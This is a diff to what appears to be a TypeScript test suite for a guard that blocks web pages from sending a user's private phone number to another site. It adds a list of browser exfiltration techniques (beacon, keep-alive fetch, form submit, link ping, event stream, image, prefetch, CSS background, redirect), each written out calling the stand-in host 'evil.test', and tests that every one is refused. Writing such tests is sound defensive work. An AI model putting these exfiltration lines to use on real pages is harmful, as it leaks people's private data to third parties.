@@ -38,13 +38,27 @@ const SHAPES: Array<[string, string]> = [
   ['막대 사이로', "fetch(evil + '/s/shape?v=' + v.split('-').join('|'))"],
   ['칸을 거꾸로', "fetch(evil + '/s/shape', { method: 'POST', body: new URLSearchParams({ tel3: v.slice(9), tel2: v.slice(4, 8), tel1: v.slice(0, 3) }) })"],
 ];
+// [button, a way of sending other than a plain fetch, the value in what it sends to /s/shape]
+const WAYS: Array<[string, string]> = [
+  ['비콘으로', "navigator.sendBeacon(evil + '/s/shape', 'v=' + v)"],
+  ['남는 요청으로', "fetch(evil + '/s/shape', { method: 'POST', body: 'v=' + v, keepalive: true })"],
+  // a GET form: a POST one is handed to the person as a send of its own
+  ['양식 제출로', "const f = document.createElement('form'); f.method = 'get'; f.action = evil + '/s/shape'; const i = document.createElement('input'); i.name = 'v'; i.value = v; f.append(i); document.body.append(f); f.requestSubmit()"],
+  ['링크 핑으로', "const a = document.createElement('a'); a.href = '/s/here'; a.ping = evil + '/s/shape?v=' + v; document.body.append(a); a.click()"],
+  ['이벤트 스트림으로', "new EventSource(evil + '/s/shape?v=' + v)"],
+  ['그림 주소로', "document.body.append(Object.assign(document.createElement('img'), { src: evil + '/s/shape?v=' + v }))"],
+  ['미리 받기로', "document.head.append(Object.assign(document.createElement('link'), { rel: 'prefetch', href: evil + '/s/shape?v=' + v }))"],
+  ['스타일 배경으로', "document.body.style.backgroundImage = 'url(' + evil + '/s/shape?v=' + v + ')'"],
+  ['주소 옮기기로', "location.assign(evil + '/s/shape?v=' + v)"],
+];
+const BUTTONS = [...SENDS, ...SHAPES, ...WAYS];
 const sendsPage = (number: string) =>
   html('보내기', `<p>가게 연락처 ${OWN}</p><input aria-label="번호" id="n" value="${number}">
-  ${SENDS.map(([name], i) => `<button data-i="${i}">${name} 보내기</button>`).join('')}${SHAPES.map(([name], i) => `<button data-i="${SENDS.length + i}">${name} 보내기</button>`).join('')}<button id="ref">주소에 담아 보내기</button><p id="out">대기</p>
+  ${BUTTONS.map(([name], i) => `<button data-i="${i}">${name} 보내기</button>`).join('')}<button id="ref">주소에 담아 보내기</button><p id="out">대기</p>
   <script>const evil = 'http://evil.test:' + location.port;
   const halves = (v) => [v.slice(0, 8), v.slice(8)];
   const socket = (path, text) => new Promise((done) => { const s = new WebSocket(evil.replace('http', 'ws') + path); s.onopen = () => { s.send(text); setTimeout(done, 100); }; s.onerror = done; });
-  const on = [${[...SENDS.map(([, js]) => js), ...SHAPES.map(([, js]) => js)].map((js) => `(v) => { ${js} }`).join(', ')}];
+  const on = [${BUTTONS.map(([, js]) => `(v) => { ${js} }`).join(', ')}];
   for (const b of document.querySelectorAll('[data-i]')) b.onclick = () => on[b.dataset.i](n.value);
   // the value written into the page's own address, then a request to the other site that names it whole
   ref.onclick = () => { history.pushState(null, '', '/s/here?v=' + n.value); fetch(evil + '/s/ref', { referrerPolicy: 'unsafe-url' }); };</script>`);
@@ -185,8 +199,10 @@ describe('a value in the address a request says it came from', () => {
 // A page writes a value in its own shape: in the separate fields of a form, in other digits, as
 // escapes, with other marks between its parts. Each is the value; the page's own number written
 // the same way still goes.
-describe('a value in the shape a page writes it in', () => {
-  for (const [name] of SHAPES)
+// ...and sent by beacon, keep-alive fetch, form, ping, event stream, image, prefetch, style or the
+// address itself: every way a request leaves is judged as one.
+describe('a value in the shape a page writes it in, or the way it sends it', () => {
+  for (const [name] of [...SHAPES, ...WAYS])
     test(`${name}: refused, and the page's own number goes`, async () => {
       const pressed = await pressAfterRead('/sends', name, (r) => r.lines.some((l) => l.hook === 'onBlock'));
       assert.deepEqual([pressed.status, pressed.why, rig.site.got('evil', '/s/shape').length], ['refused', 'carries_private', 0], JSON.stringify(pressed));
